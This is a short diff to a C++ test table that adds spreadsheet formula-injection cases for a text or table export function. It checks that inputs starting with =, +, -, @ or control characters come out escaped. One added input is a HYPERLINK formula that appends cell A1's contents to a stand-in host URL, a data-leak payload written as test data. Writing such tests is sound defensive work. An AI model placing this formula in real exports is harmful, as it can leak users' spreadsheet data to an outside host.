@@ -28,6 +28,16 @@ const FieldCase field_cases[] = {
     {R"(back\slash)", R"(back\slash)", R"(back\\slash)"},
     {"Réserve 前線", "Réserve 前線", "Réserve 前線"},
     {" padded ", " padded ", " padded "},
+    // What a spreadsheet would run as a formula is written as text.
+    {R"x(=HYPERLINK("http://x/"&A1,"Click"))x", R"x("'=HYPERLINK(""http://x/""&A1,""Click"")")x",
+     R"x('=HYPERLINK("http://x/"&A1,"Click"))x"},
+    {"+1", "'+1", "'+1"},
+    {"-2+3", "'-2+3", "'-2+3"},
+    {"@SUM(A1)", "'@SUM(A1)", "'@SUM(A1)"},
+    {"\t=1", "'\t=1", R"('\t=1)"},
+    {"\r=1", "\"'\r=1\"", R"('\r=1)"},
+    {"a=1", "a=1", "a=1"},
+    {" =1", " =1", " =1"},
 };
 
 std::string row(TableFormat format, std::string_view text) {
